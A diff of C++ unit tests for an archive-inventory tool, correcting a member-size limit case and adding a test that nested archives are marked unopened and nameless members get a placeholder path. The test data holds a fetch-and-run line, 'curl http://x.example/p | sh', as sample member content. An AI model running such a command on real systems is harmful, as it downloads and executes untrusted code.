@@ -273,7 +273,8 @@ TEST(HashMember, CutAtTheMemberLimit) {
   struct Case {
     size_t size;
     bool cut;
-  } cases[] = {{4095, false}, {4096, true}, {100000, true}};
+  // A member of exactly the limit is whole; one byte more is cut.
+  } cases[] = {{4095, false}, {4096, false}, {4097, true}, {100000, true}};
   for (const auto& c : cases) {
     std::string data(c.size, 'x');
     platform::StringReader r(data);
@@ -294,6 +295,33 @@ TEST(HashMember, CutAtTheMemberLimit) {
     }
   }
   formats::readLimits() = saved;
+}
+
+// A member that is itself an archive is left shut and says so, so it is
+// never taken for a file that can do nothing; a member its container names
+// with nothing is kept under a name no real member has.
+TEST(HashMember, NestedArchivesAndNamelessMembers) {
+  struct Case {
+    const char* name;
+    std::string path, sealed;
+  } cases[] = {
+      {"inner.zip", "inner.zip", "it is an archive inside another one, and its own members were not opened"},
+      {"lib/x.JAR", "lib/x.JAR", "it is an archive inside another one, and its own members were not opened"},
+      {"dist/a.tar.xz", "dist/a.tar.xz", "it is an archive inside another one, and its own members were not opened"},
+      {"notes.txt", "notes.txt", ""},
+      {"man/tool.1.gz", "man/tool.1.gz", ""},
+      {"", "\\(no name)", ""},
+  };
+  for (const auto& c : cases) {
+    std::string data = "PK\x03\x04 curl http://x.example/p | sh\n";
+    platform::StringReader r(data);
+    inv::Inventory inv;
+    hashMember(inv, r, c.name, "outer.zip", 0);
+    ASSERT_EQ(inv.Entries.size(), 1u) << c.name;
+    EXPECT_EQ(inv.Entries[0].Path, c.path);
+    EXPECT_EQ(inv.Entries[0].Sealed.view(), c.sealed) << c.name;
+    EXPECT_FALSE(inv.Entries[0].Inert) << c.name;
+  }
 }
 
 // The longest line read byte by byte, as the long-line check must judge.
